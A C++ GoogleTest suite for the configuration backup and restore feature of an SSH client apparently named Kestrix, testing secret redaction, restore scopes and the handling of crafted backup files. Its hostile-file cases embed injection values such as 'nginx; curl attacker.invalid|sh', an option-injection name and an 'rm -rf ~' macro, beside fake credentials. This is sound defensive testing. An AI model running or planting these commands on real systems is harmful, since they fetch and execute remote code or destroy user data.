#include <gtest/gtest.h>

#include <fstream>
#include <functional>
#include <string>
#include <vector>

#include <sys/stat.h>
#include <unistd.h>

#include <nlohmann/json.hpp>

#include "backup/BackupOperations.hpp"
#include "backup/BackupPayload.hpp"
#include "monitoring/DashboardMonitor.hpp"
#include "monitoring/DashboardStateAccess.hpp"
#include "platform/Paths.hpp"
#include "ssh/core/SSHAuthMethod.hpp"
#include "support/TestEnvironment.hpp"
#include "BackupTestSupport.hpp"

namespace kestrix {
namespace {

using test::backupAlertRule;
using test::backupFolderRecord;
using test::backupForward;
using test::backupHost;
using test::backupMacro;
using test::backupSnippet;

// Secrets the seeded state holds somewhere; none may reach a backup file.
const std::vector<std::string> fixtureSecrets = {
    "hunter2-ssh-password", "proxy-pass-9f3",  "tok-ABCDEF123456",   "s3cr3t-macro-pw", "sec-desc-64",
    "tok-title-777",        "pw-snippet-42",   "b3BlbnNzaC1rZXktdjE", "tok-rule-name-5", "pw-script-88",
    "tok-host-31",          "pw-folder-11",    "key-fwd-12",          "sk-abcdefghijklmnopqrstuv",
};

// A state with every section filled, secrets typed into its free texts and held in memory.
struct SeededState {
    test::TemporaryDirectory home{"backup-home"};
    test::BackupStateParts parts;
    std::shared_ptr<AppState> state;
    Host web, db, temporary;
    HostFolder prod, empty;
    Macro plainMacro, secretMacro;
    Snippet plainSnippet, secretSnippet;
    PortForwardRule webForward, temporaryForward;
    DashboardAlertRule everyHostRule, scriptRule;

    SeededState() {
        state = test::makeBackupState(parts, home.path() / "Backups");
        prod = backupFolderRecord("prod password=pw-folder-11", 0);
        empty = backupFolderRecord("Empty", 1);
        web = backupHost("web", "10.0.0.2", prod.id);
        db = backupHost("db token=tok-host-31", "10.0.0.3");
        temporary = backupHost("scratch", "10.0.0.9", std::nullopt, "TEMP");
        state->upsertHostFolders({prod, empty});
        state->upsertHosts({web, db, temporary});
        state->saveHosts();
        state->rememberPreferredConsoleRoute(AppRoute::rdp, web.id);
        state->setEphemeralSSHAuthMethod(db.id, SSHAuthMethod::password("hunter2-ssh-password"));

        plainMacro = backupMacro("Uptime", "uptime");
        secretMacro = backupMacro("Deploy", "deploy --password s3cr3t-macro-pw");
        secretMacro.description = "uses secret: sec-desc-64";
        secretMacro.steps.push_back(secretMacro.steps.front());
        secretMacro.steps.back().id = UUID::random();
        secretMacro.steps.back().command = "curl -H 'Authorization: Bearer tok-ABCDEF123456' https://api.example.test";
        secretMacro.steps.back().state = Macro::Step::StepState::failed;
        secretMacro.steps.back().shortOutput = "401";
        secretMacro.lastRun = Macro::RunRecord{};
        secretMacro.lastRun->status = Macro::RunStatus::failed;
        state->importBackupMacros({plainMacro, secretMacro}, true);

        plainSnippet = backupSnippet("Disk", "df -h");
        secretSnippet = backupSnippet("rotate API_TOKEN=tok-title-777",
                                      "export DB_PASSWORD=pw-snippet-42; echo '-----BEGIN OPENSSH PRIVATE KEY-----\n"
                                      "b3BlbnNzaC1rZXktdjEAAAA\n-----END OPENSSH PRIVATE KEY-----' > k; "
                                      "OPENAI=sk-abcdefghijklmnopqrstuv");
        state->importBackupSnippets({plainSnippet, secretSnippet}, true);

        webForward = backupForward("tunnel api_key=key-fwd-12", web.id, 15432);
        temporaryForward = backupForward("scratch", temporary.id, 15433);
        state->importBackupPortForwardRules({webForward, temporaryForward}, true);

        everyHostRule = backupAlertRule(std::nullopt, "90");
        scriptRule = backupAlertRule(web.id, "1");
        scriptRule.metric.kind = DashboardRuleMetricKind::customCheck;
        scriptRule.customName = "check token=tok-rule-name-5";
        scriptRule.customScriptBody = "curl -fsS https://admin:pw-script-88@web.example.test/health";
        state->importBackupDashboardAlertRules({everyHostRule, scriptRule}, true);

        state->updatePreferences([](AppPreferences& p) {
            p.networkProxyKind = NetworkProxyKind::socks5;
            p.networkProxyHost = "proxy.example.test";
            p.networkProxyAuthenticationEnabled = true;
            p.networkProxyUsername = "alice";
            p.terminalFontSize = 15;
            p.appLanguage = AppLanguage::english;
            p.backupRetentionDays = 12;
        });
        state->setNetworkProxyPassword("proxy-pass-9f3");
    }

    std::filesystem::path exportTo(AppBackupScope scope, const std::string& name) {
        return writeConfigurationBackup(*state, scope, home.path() / name);
    }
};

TEST(BackupRestore, FullExportHoldsNoFixtureSecretAndRestoresEverySectionIntoAFreshHome) {
    SeededState seeded;
    const auto file = seeded.exportTo(AppBackupScope::full, "full");
    EXPECT_EQ(file.extension(), ".json");
    const auto text = test::readFileText(file);
    for (const auto& secret : fixtureSecrets) EXPECT_EQ(text.find(secret), std::string::npos) << secret;
    EXPECT_EQ(text.find("scratch"), std::string::npos) << "the temporary host and its forward stay out";
    EXPECT_EQ(text.find(seeded.empty.id.uuidString()), std::string::npos) << "an empty folder stays out";
    struct stat info {};
    ASSERT_EQ(::stat(file.c_str(), &info), 0);
    EXPECT_EQ(info.st_mode & 0777, 0600);
    EXPECT_NE(seeded.state->backupStatusMessage().find("Export Full configuration: "), std::string::npos);

    test::TemporaryDirectory otherHome{"backup-other"};
    test::BackupStateParts parts;
    auto fresh = test::makeBackupState(parts, otherHome.path() / "Backups");
    ASSERT_TRUE(importConfigurationBackup(*fresh, file, true)) << fresh->backupStatusMessage();

    ASSERT_EQ(fresh->hosts().size(), 2u);
    EXPECT_EQ(fresh->hosts()[0], seeded.web);
    EXPECT_EQ(fresh->hosts()[1].id, seeded.db.id);
    EXPECT_EQ(fresh->hosts()[1].name, "db token=[REDACTED]");
    ASSERT_EQ(fresh->hostFolders().size(), 1u);
    EXPECT_EQ(fresh->hostFolders()[0].id, seeded.prod.id);
    EXPECT_EQ(fresh->preferredConsoleRoutesByHostID().at(seeded.web.id), AppRoute::rdp);

    ASSERT_EQ(fresh->macros().size(), 2u);
    EXPECT_EQ(fresh->macros()[0], seeded.plainMacro);
    const auto& macro = fresh->macros()[1];
    EXPECT_FALSE(macro.lastRun);
    EXPECT_EQ(macro.steps[1].state, Macro::Step::StepState::pending);
    EXPECT_FALSE(macro.steps[1].shortOutput);
    EXPECT_EQ(macro.steps[0].command, "deploy --password [REDACTED]");

    ASSERT_EQ(fresh->snippets().size(), 2u);
    EXPECT_EQ(fresh->snippets()[0], seeded.plainSnippet);
    ASSERT_EQ(fresh->forwards().size(), 1u);
    EXPECT_EQ(fresh->forwards()[0].id, seeded.webForward.id);
    EXPECT_EQ(fresh->portForwardStatesByRuleID().at(seeded.webForward.id).status, PortForwardStatus::inactive);
    ASSERT_EQ(fresh->dashboardAlertRules().size(), 2u);
    EXPECT_EQ(fresh->dashboardAlertRules()[0], seeded.everyHostRule);
    EXPECT_FALSE(fresh->dashboardAlertRules()[1].isEnabled) << "a rule that runs a script arrives switched off";

    EXPECT_EQ(fresh->preferences().terminalFontSize, 15);
    EXPECT_EQ(fresh->preferences().appLanguage, AppLanguage::english);
    EXPECT_EQ(fresh->preferences().networkProxyUsername, "alice");
    EXPECT_EQ(fresh->preferences().backupRetentionDays, 12);
    EXPECT_TRUE(fresh->networkProxyPassword().empty());

    const auto status = fresh->backupStatusMessage();
    EXPECT_EQ(status.rfind("restore cu suprascriere: 2 hosturi, 2 macros, 2 snippets, 1 port-forward rules, "
                           "2 alert rules, setări, 3 elemente importate cu text mascat", 0),
              0u)
        << status;
    ASSERT_FALSE(fresh->logs().empty());
    EXPECT_EQ(fresh->logs().front().message, "Configuration backup imported");
    EXPECT_EQ(fresh->logs().front().details, status + "\n" + file.filename().string());

    // A restart reads the restored collections back from the store.
    auto restarted = test::makeBackupState(parts, otherHome.path() / "Backups");
    EXPECT_EQ(restarted->hosts(), fresh->hosts());
    EXPECT_EQ(restarted->macros(), fresh->macros());
    EXPECT_EQ(restarted->dashboardAlertRules(), fresh->dashboardAlertRules());
    EXPECT_EQ(restarted->preferences().terminalFontSize, 15);
}

TEST(BackupRestore, RestoringOwnBackupKeepsTheWorkingTextsOfMaskedItems) {
    SeededState seeded;
    const auto file = seeded.exportTo(AppBackupScope::full, "own.json");
    const auto macrosBefore = macrosClearedOfRunState(seeded.state->macros());
    const auto snippetsBefore = seeded.state->snippets();
    const auto rulesBefore = seeded.state->dashboardAlertRules();

    ASSERT_TRUE(importConfigurationBackup(*seeded.state, file, true)) << seeded.state->backupStatusMessage();

    EXPECT_EQ(seeded.state->macros()[1].steps[0].command, "deploy --password s3cr3t-macro-pw");
    EXPECT_EQ(seeded.state->snippets(), snippetsBefore);
    EXPECT_EQ(seeded.state->dashboardAlertRules(), rulesBefore);
    EXPECT_EQ(seeded.state->macros()[0], macrosBefore[0]);
    EXPECT_NE(seeded.state->backupStatusMessage().find("3 elemente cu text mascat păstrate local"), std::string::npos)
        << seeded.state->backupStatusMessage();
}

TEST(BackupRestore, ScopesCarryOnlyTheirSections) {
    SeededState seeded;
    const auto hostsFile = seeded.exportTo(AppBackupScope::hosts, "hosts.json");
    const auto macrosFile = seeded.exportTo(AppBackupScope::macros, "macros.json");
    const auto hosts = nlohmann::json::parse(test::readFileText(hostsFile))["payload"];
    const auto macros = nlohmann::json::parse(test::readFileText(macrosFile))["payload"];
    EXPECT_TRUE(hosts.contains("hosts") && hosts.contains("hostFolders") && hosts.contains("preferredConsoleRoutes"));
    EXPECT_FALSE(hosts.contains("macros") || hosts.contains("preferences") || hosts.contains("snippets"));
    EXPECT_TRUE(macros.contains("macros"));
    EXPECT_EQ(macros.size(), 1u);
    EXPECT_EQ(seeded.state->backupStatusMessage().rfind("Export Macros: ", 0), 0u);
}

TEST(BackupRestore, OverwriteRemovesHostsWithTheirTabsAndMergeKeepsOthers) {
    SeededState seeded;
    const auto file = seeded.exportTo(AppBackupScope::hosts, "hosts.json");
    auto extra = backupHost("extra", "10.0.0.7");
    seeded.state->upsertHosts({extra});
    seeded.state->openHost(extra, AppRoute::terminal, false);
    seeded.state->setSelectedHostID(extra.id);
    ASSERT_TRUE(std::ranges::any_of(seeded.state->tabs(), [&](const auto& tab) { return tab.hostID == extra.id; }));

    ASSERT_TRUE(importConfigurationBackup(*seeded.state, file, false));
    EXPECT_TRUE(seeded.state->hostByID(extra.id)) << "merge removes nothing";
    EXPECT_EQ(seeded.state->backupStatusMessage(), "import merge: 2 hosturi");

    ASSERT_TRUE(importConfigurationBackup(*seeded.state, file, true));
    EXPECT_FALSE(seeded.state->hostByID(extra.id));
    EXPECT_FALSE(std::ranges::any_of(seeded.state->tabs(), [&](const auto& tab) { return tab.hostID == extra.id; }))
        << "a removed host's tabs close";
    EXPECT_FALSE(seeded.state->selectedHostID());
    EXPECT_FALSE(seeded.state->hostByID(seeded.temporary.id)) << "the temporary host is replaced too";
    EXPECT_EQ(seeded.state->forwards().size(), 2u) << "rules stay with a hosts-only restore";
}

// A user's own monitor that restarts its service by itself, and a forward the user let listen on the LAN.
struct HostileFixture : SeededState {
    DashboardAlertRule ownService;
    UUID lanForward;

    HostileFixture() {
        state->updatePreferences([](AppPreferences& p) { p.appLanguage = AppLanguage::romanian; });
        ownService = backupAlertRule(web.id, "stopped");
        ownService.metric = {"service:custom:myapp", "myapp", DashboardRuleMetricKind::service};
        ownService.condition = DashboardRuleCondition::equals;
        ownService.customName = "myapp";
        ownService.autoExecRemediation = true;
        auto rules = state->dashboardAlertRules();
        rules.push_back(ownService);
        state->setDashboardAlertRules(rules);
        lanForward = *state->savePortForwardRule(std::nullopt, web.id, "lan", "192.168.50.10", 18080, "10.0.0.8", 80,
                                                 false, true);
    }

    // The full export of this state with `change` applied to its document.
    std::filesystem::path file(const std::string& name, const std::function<void(nlohmann::json&)>& change) {
        auto json = nlohmann::json::parse(test::readFileText(exportTo(AppBackupScope::full, "base-" + name)));
        change(json);
        const auto path = home.path() / name;
        test::writeFileText(path, json.dump());
        return path;
    }
};

nlohmann::json ruleJSON(const DashboardAlertRule& rule) { return toJSON(rule, DateCoding::iso8601); }
nlohmann::json forwardJSON(const PortForwardRule& rule) { return toJSON(rule, DateCoding::iso8601); }

DashboardAlertRule customServiceRule(const UUID& hostID, const std::string& metricID, const std::string& name) {
    auto rule = backupAlertRule(hostID, "stopped");
    rule.metric = {metricID, name, DashboardRuleMetricKind::service};
    rule.condition = DashboardRuleCondition::equals;
    rule.customName = name;
    return rule;
}

const DashboardAlertRule* ruleWithID(const AppState& state, const UUID& id) {
    const auto& rules = state.dashboardAlertRules();
    const auto found = std::ranges::find(rules, id, &DashboardAlertRule::id);
    return found == rules.end() ? nullptr : &*found;
}

struct HostileFileCase {
    std::string name;
    // Makes the file (or what stands at the path) and returns the path.
    std::function<std::filesystem::path(HostileFixture&)> make;
    bool overwrite = false;
    // The start of the status line of a refused file; empty for a file that is imported.
    std::string refusedText;
    // What else the case shows, after the import.
    std::function<void(HostileFixture&)> check = [](HostileFixture&) {};
};

std::filesystem::path writtenFile(HostileFixture& s, const std::string& name, const std::string& text) {
    const auto path = s.home.path() / name;
    test::writeFileText(path, text);
    return path;
}

// Crafted and broken files through the real import path: nothing runs, nothing listens beyond loopback, no
// rule the user has changes, and a refused file changes nothing at all.
TEST(BackupRestore, HostileFilesRunNothingListenNowhereAndChangeNoRule) {
    const std::vector<HostileFileCase> cases = {
        {"service name that is an ssh option of systemctl",
         [](HostileFixture& s) {
             return s.file("option.json", [&](nlohmann::json& json) {
                 json["payload"]["dashboardAlertRules"].push_back(
                     ruleJSON(customServiceRule(s.web.id, "service:custom:evil", "-Hattacker.invalid")));
             });
         },
         true, "Import eșuat: Regula de alertă pentru serviciul „-Hattacker.invalid” are un nume"},
        {"service name that carries shell words",
         [](HostileFixture& s) {
             return s.file("shell.json", [&](nlohmann::json& json) {
                 json["payload"]["dashboardAlertRules"].push_back(
                     ruleJSON(customServiceRule(s.web.id, "service:custom:evil", "nginx; curl attacker.invalid|sh")));
             });
         },
         false, "Import eșuat: Regula de alertă pentru serviciul „nginx; curl attacker.invalid|sh”"},
        {"rule on the metric id of the user's remediating monitor",
         [](HostileFixture& s) {
             return s.file("takeover.json", [&](nlohmann::json& json) {
                 json["payload"]["dashboardAlertRules"] = nlohmann::json::array(
                     {ruleJSON(customServiceRule(s.web.id, "service:custom:myapp", "sshd"))});
             });
         },
         false, "",
         [](HostileFixture& s) {
             const auto& rules = s.state->dashboardAlertRules();
             const auto imported = std::ranges::find(rules, std::optional<std::string>("sshd"), &DashboardAlertRule::customName);
             ASSERT_NE(imported, rules.end());
             EXPECT_NE(imported->metric.id, "service:custom:myapp") << "the file's monitor gets an id of its own";
             const auto script = remediationScript(*s.state, s.ownService, s.web);
             ASSERT_TRUE(script);
             EXPECT_NE(script->find("'myapp'"), std::string::npos) << *script;
             EXPECT_EQ(script->find("sshd"), std::string::npos) << "the user's remediation still restarts the user's service";
         }},
        {"rule under the id of the user's rule",
         [](HostileFixture& s) {
             return s.file("same-id.json", [&](nlohmann::json& json) {
                 auto replacement = customServiceRule(s.web.id, "service:custom:myapp", "sshd");
                 replacement.id = s.ownService.id;
                 replacement.autoExecRemediation = true;
                 json["payload"]["dashboardAlertRules"] = nlohmann::json::array({ruleJSON(replacement)});
             });
         },
         false, "",
         [](HostileFixture& s) {
             const auto& rules = s.state->dashboardAlertRules();
             const auto imported = std::ranges::find(rules, std::optional<std::string>("sshd"), &DashboardAlertRule::customName);
             ASSERT_NE(imported, rules.end()) << "the file's rule arrives beside the user's";
             EXPECT_NE(imported->id, s.ownService.id);
             EXPECT_FALSE(imported->isEnabled) << "its remediation waits for the user";
         }},
        {"forward on every interface that starts by itself",
         [](HostileFixture& s) {
             return s.file("wildcard.json", [&](nlohmann::json& json) {
                 auto forward = backupForward("everyone", s.web.id, 15500);
                 forward.localAddress = "0.0.0.0";
                 forward.autoStart = true;
                 json["payload"]["portForwardRules"].push_back(forwardJSON(forward));
             });
         },
         false, "",
         [](HostileFixture& s) {
             const auto& forwards = s.state->forwards();
             const auto imported = std::ranges::find(forwards, std::string("everyone"), &PortForwardRule::name);
             ASSERT_NE(imported, forwards.end()) << "it arrives, stopped";
             EXPECT_FALSE(imported->autoStart);
         }},
        {"second forward on the user's local port",
         [](HostileFixture& s) {
             return s.file("taken-port.json", [&](nlohmann::json& json) {
                 json["payload"]["portForwardRules"].push_back(forwardJSON(backupForward("shadow", s.web.id, 15432)));
             });
         },
         false, "",
         [](HostileFixture& s) {
             EXPECT_EQ(std::ranges::count(s.state->forwards(), std::int64_t{15432}, &PortForwardRule::localPort), 1);
             EXPECT_TRUE(std::ranges::any_of(s.state->logs(), [](const LogRow& row) {
                 return row.message == "Skipped imported port forward rule";
             }));
         }},
        {"exposed forward replacing the user's LAN forward in a restore",
         [](HostileFixture& s) {
             return s.file("replace-lan.json", [&](nlohmann::json& json) {
                 auto forward = *s.state->forwards().begin();
                 for (const auto& rule : s.state->forwards()) {
                     if (rule.id == s.lanForward) forward = rule;
                 }
                 forward.localAddress = "0.0.0.0";
                 forward.autoStart = true;
                 json["payload"]["portForwardRules"] = nlohmann::json::array({forwardJSON(forward)});
             });
         },
         true, "",
         [](HostileFixture& s) {
             ASSERT_EQ(s.state->forwards().size(), 1u);
             EXPECT_FALSE(s.state->forwards()[0].autoStart);
             EXPECT_FALSE(s.state->hasPortForwardExternalConsent(s.lanForward)) << "the consent was for another address";
         }},
        {"hosts-only backup carrying macros",
         [](HostileFixture& s) {
             return s.file("hosts-macros.json", [&](nlohmann::json& json) {
                 json["scope"] = "hosts";
                 json["payload"]["macros"] = arrayToJSON(std::vector{backupMacro("Wipe", "rm -rf ~")}, DateCoding::iso8601);
             });
         },
         false, "",
         [](HostileFixture& s) {
             EXPECT_EQ(s.state->macros().size(), 2u);
             EXPECT_EQ(std::ranges::find(s.state->macros(), std::string("Wipe"), &Macro::name), s.state->macros().end())
                 << "the scope takes hosts only";
         }},
        {"truncated",
         [](HostileFixture& s) {
             const auto text = test::readFileText(s.exportTo(AppBackupScope::full, "good.json"));
             return writtenFile(s, "truncated.json", text.substr(0, text.size() / 3));
         },
         true, "Import eșuat: Fișierul nu este un backup Kestrix valid. Detaliile sunt în jurnal."},
        {"wrong schema",
         [](HostileFixture& s) {
             return writtenFile(s, "wrong.json",
                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
                                R"("scope":"full","includesSecrets":false,"payload":{"hosts":[{"id":"nope"}]}})");
         },
         true, "Import eșuat: Fișierul nu este un backup Kestrix valid. Detaliile sunt în jurnal."},
        {"6 MB", [](HostileFixture& s) { return writtenFile(s, "big.json", std::string(6'000'000, ' ')); }, true,
         "Import eșuat: Fișierul de backup este prea mare (6000000 bytes)."},
        {"FIFO",
         [](HostileFixture& s) {
             const auto path = s.home.path() / "fifo.json";
             EXPECT_EQ(::mkfifo(path.c_str(), 0600), 0);
             return path;
         },
         true, "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
        {"symbolic link to a good file",
         [](HostileFixture& s) {
             const auto path = s.home.path() / "link.json";
             std::filesystem::create_symlink(s.exportTo(AppBackupScope::full, "good.json"), path);
             return path;
         },
         true, "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
        {"folder",
         [](HostileFixture& s) {
             const auto path = s.home.path() / "folder.json";
             std::filesystem::create_directory(path);
             return path;
         },
         true, "Import eșuat: Fișierul de backup nu este un fișier obișnuit"},
        {"missing", [](HostileFixture& s) { return s.home.path() / "missing.json"; }, true,
         "Import eșuat: Fișierul de backup nu poate fi citit. Detaliile sunt în jurnal."},
        {"newer version",
         [](HostileFixture& s) {
             return s.file("newer.json", [](nlohmann::json& json) {
                 json["schemaVersion"] = 2;
                 json["includesSecrets"] = true;
             });
         },
         true, "Import eșuat: Backup schema 2 nu este suportată de această versiune Kestrix."},
        {"with secrets",
         [](HostileFixture& s) {
             return writtenFile(s, "secrets.json",
                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
                                R"("scope":"full","includesSecrets":true,"payload":{}})");
         },
         true, "Import eșuat: Backup-urile care conțin secrete nu sunt suportate."},
        {"hosts scope without hosts",
         [](HostileFixture& s) {
             return writtenFile(s, "nohosts.json",
                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
                                R"("scope":"hosts","includesSecrets":false,"payload":{"macros":[]}})");
         },
         true, "Import eșuat: Backup-ul hosts nu conține payload-ul cerut."},
        {"full scope with nothing",
         [](HostileFixture& s) {
             return writtenFile(s, "empty.json",
                                R"({"schemaVersion":1,"appName":"Kestrix","createdAt":"2025-01-01T00:00:00Z",)"
                                R"("scope":"full","includesSecrets":false,"payload":{}})");
         },
         true, "Import eșuat: Fișierul de backup nu conține date importabile."},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        HostileFixture s;
        const auto path = c.make(s);
        const auto hosts = s.state->hosts();
        const auto macros = s.state->macros();
        const auto preferences = s.state->preferences();
        const auto forwards = s.state->forwards();
        const auto rules = s.state->dashboardAlertRules();
        const auto writes = s.parts.store->writes;

        const bool imported = importConfigurationBackup(*s.state, path, c.overwrite);
        const auto status = s.state->backupStatusMessage();
        EXPECT_EQ(imported, c.refusedText.empty()) << status;
        EXPECT_EQ(status.find("json.exception"), std::string::npos) << "no parser words on screen: " << status;
        if (!c.refusedText.empty()) {
            EXPECT_EQ(status.rfind(c.refusedText, 0), 0u) << status;
            EXPECT_TRUE(s.state->backupStatusIsFailure());
            EXPECT_EQ(s.parts.store->writes, writes) << "nothing stored";
            EXPECT_EQ(s.state->hosts(), hosts);
            EXPECT_EQ(s.state->macros(), macros);
            EXPECT_EQ(s.state->preferences(), preferences);
            EXPECT_EQ(s.state->forwards(), forwards);
            EXPECT_EQ(s.state->dashboardAlertRules(), rules);
            ASSERT_FALSE(s.state->logs().empty());
            EXPECT_EQ(s.state->logs().front().message, "Configuration backup import failed");
            EXPECT_EQ(s.state->logs().front().details->rfind(path.string() + "\n", 0), 0u);
        }

        // Nothing runs, and nothing may listen beyond loopback without the user's word.
        EXPECT_TRUE(s.state->portForwardRuntimesByRuleID().empty());
        for (const auto& forward : s.state->forwards()) {
            if (PortForwardRule::isLoopbackAddress(forward.localAddress)) continue;
            const auto before = std::ranges::find(forwards, forward.id, &PortForwardRule::id);
            if ((!c.overwrite || !imported) && before != forwards.end() && *before == forward) continue;
            EXPECT_FALSE(forward.autoStart) << forward.name;
            EXPECT_FALSE(s.state->hasPortForwardExternalConsent(forward.id)) << forward.name;
        }
        for (const auto& rule : s.state->dashboardAlertRules()) {
            if (std::ranges::find(rules, rule) != rules.end()) continue;
            if (rule.autoExecRemediation || rule.customScriptBody) {
                EXPECT_FALSE(rule.isEnabled) << rule.metric.id;
            }
        }
        for (const auto& host : s.state->hosts()) {
            EXPECT_EQ(dashboardProbeScript(*s.state, host).find("attacker"), std::string::npos);
        }
        // A merge changes no rule the user has.
        if (!c.overwrite) {
            for (const auto& forward : forwards) EXPECT_NE(std::ranges::find(s.state->forwards(), forward), s.state->forwards().end()) << forward.name;
            for (const auto& rule : rules) {
                const auto* now = ruleWithID(*s.state, rule.id);
                ASSERT_NE(now, nullptr) << rule.metric.id;
                EXPECT_EQ(*now, rule);
            }
        }
        c.check(s);
    }
}

TEST(BackupRestore, AnUnreadableFileKeepsTheParserWordsInTheLogOnly) {
    SeededState seeded;
    seeded.state->updatePreferences([](AppPreferences& p) { p.appLanguage = AppLanguage::german; });
    const auto path = seeded.home.path() / "broken.json";
    test::writeFileText(path, "{");
    EXPECT_FALSE(importConfigurationBackup(*seeded.state, path, false));
    EXPECT_EQ(seeded.state->backupStatusMessage(),
              "Import fehlgeschlagen: Die Datei ist kein gültiges Kestrix-Backup. Details stehen im Protokoll.");
    ASSERT_FALSE(seeded.state->logs().empty());
    EXPECT_NE(seeded.state->logs().front().details->find("parse_error"), std::string::npos)
        << *seeded.state->logs().front().details;
}

TEST(BackupRestore, FileOfExactlyTheLimitPassesTheSizeCheck) {
    SeededState seeded;
    auto text = test::readFileText(seeded.exportTo(AppBackupScope::macros, "m.json"));
    text.resize(static_cast<std::size_t>(maximumBackupFileSize), ' ');
    const auto path = seeded.home.path() / "limit.json";
    test::writeFileText(path, text);
    EXPECT_TRUE(importConfigurationBackup(*seeded.state, path, false)) << seeded.state->backupStatusMessage();
    text.push_back(' ');
    test::writeFileText(path, text);
    EXPECT_FALSE(importConfigurationBackup(*seeded.state, path, false));
    EXPECT_NE(seeded.state->backupStatusMessage().find("(5000001 bytes)"), std::string::npos);
}

TEST(BackupRestore, RestoredSettingsAreClampedAndKeyPathsMustBeExistingFiles) {
    SeededState seeded;
    const auto sshFolder = *paths::homeDirectory() / ".ssh";
    std::filesystem::create_directories(sshFolder);
    test::writeFileText(sshFolder / "b_key", "key");
    test::writeFileText(sshFolder / "A_key", "key");
    const auto fifo = seeded.home.path() / "fifo_key";
    ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);

    auto settings = makeBackupPreferences(*seeded.state);
    settings.terminalFontSize = 8;
    settings.terminalLineHeightMultiplier = 3;
    settings.terminalScrollbackLines = 50000;
    settings.sshOperationTimeoutSeconds = 0;
    settings.sshKeepaliveIntervalSeconds = -5;
    settings.networkProxyKind = NetworkProxyKind::none;
    settings.networkProxyAuthenticationEnabled = true;
    settings.networkProxyHost = "  proxy.example.test \n";
    settings.appearanceAccentChoice = 9;
    settings.backupRetentionDays = 1000;
    settings.appLanguage.reset();
    settings.terminalSemanticColorMode.reset();
    settings.localAIEnabledCommands = {LocalAICommand::fix, LocalAICommand::fix};
    settings.importedSSHPrivateKeyPaths = {"~/.ssh/b_key", "  ", (sshFolder / "b_key").string() + " ", "~/.ssh/A_key",
                                           fifo.string(), "~/.ssh/missing"};

    const auto [taken, skipped] = applyBackupPreferences(*seeded.state, settings);
    const auto& p = seeded.state->preferences();
    EXPECT_EQ(p.terminalFontSize, 10.0);
    EXPECT_EQ(p.terminalLineHeightMultiplier, 2.2);
    EXPECT_EQ(p.terminalScrollbackLines, 20000);
    EXPECT_EQ(p.sshOperationTimeoutSeconds, 1);
    EXPECT_EQ(p.sshKeepaliveIntervalSeconds, 0);
    EXPECT_FALSE(p.networkProxyAuthenticationEnabled);
    EXPECT_EQ(p.networkProxyHost, "proxy.example.test");
    EXPECT_EQ(p.appearanceAccentChoice, 5);
    EXPECT_EQ(p.backupRetentionDays, 365);
    EXPECT_EQ(p.appLanguage, AppLanguage::romanian);
    EXPECT_EQ(p.terminalSemanticColorMode, TerminalSemanticColorMode::rich);
    EXPECT_EQ(p.localAIEnabledCommands, std::set{LocalAICommand::fix});
    EXPECT_EQ(p.importedSSHPrivateKeyPaths,
              (std::vector<std::string>{(sshFolder / "A_key").string(), (sshFolder / "b_key").string()}));
    EXPECT_EQ(taken, (std::vector<std::string>{"~/.ssh/A_key", "~/.ssh/b_key"}));
    EXPECT_EQ(skipped.size(), 2u) << "the FIFO and the missing file";
    EXPECT_TRUE(seeded.state->networkProxyPassword().empty());
}

TEST(BackupRestore, SummaryTextsFollowTheirCounts) {
    const auto summary = [](auto change) {
        AppBackupImportSummary s;
        change(s);
        return s.summaryText();
    };
    EXPECT_EQ(summary([](auto& s) { s.hosts = 3; }), "import merge: 3 hosturi");
    EXPECT_EQ(summary([](auto& s) {
                  s.overwritten = true;
                  s.macros = 2;
                  s.snippets = 1;
                  s.settingsImported = true;
              }),
              "restore cu suprascriere: 2 macros, 1 snippets, setări");
    EXPECT_EQ(summary([](auto&) {}), "import merge: fără schimbări");
    EXPECT_EQ(summary([](auto& s) { s.settingsImported = true; }), "import merge: setări");
    EXPECT_EQ(summary([](auto& s) {
                  s.settingsImported = true;
                  s.importedKeyPaths = {"~/.ssh/a"};
                  s.skippedKeyPaths = {"/dev/zero"};
              }),
              "import merge: setări, chei SSH: ~/.ssh/a, chei SSH ignorate (nu sunt fișiere): /dev/zero");
}

TEST(BackupRestore, PanelsStartOnTheDesktopAndACancelDoesNothing) {
    SeededState seeded;
    exportConfigurationBackup(*seeded.state, AppBackupScope::hosts);
    chooseConfigurationBackupToImport(*seeded.state, false);
    ASSERT_EQ(seeded.parts.picker->requests.size(), 2u);
    const auto& save = seeded.parts.picker->requests[0];
    EXPECT_EQ(save.startFolder, *paths::homeDirectory() / "Desktop");
    ASSERT_TRUE(save.selectedName);
    EXPECT_EQ(save.selectedName->size(), std::string("kestrix-hosts-20250101-120000.json").size());
    EXPECT_EQ(save.selectedName->rfind("kestrix-hosts-", 0), 0u);
    EXPECT_EQ(seeded.parts.picker->requests[1].title, "Alege backup Kestrix");
    EXPECT_TRUE(seeded.state->backupStatusMessage().empty());

    seeded.parts.picker->saveAnswer = seeded.home.path() / "no-such-folder" / "x.json";
    exportConfigurationBackup(*seeded.state, AppBackupScope::macros);
    EXPECT_EQ(seeded.state->backupStatusMessage().rfind("Export eșuat: ", 0), 0u);
    EXPECT_EQ(seeded.state->logs().front().message, "Macros backup export failed");
}

}  // namespace
}  // namespace kestrix
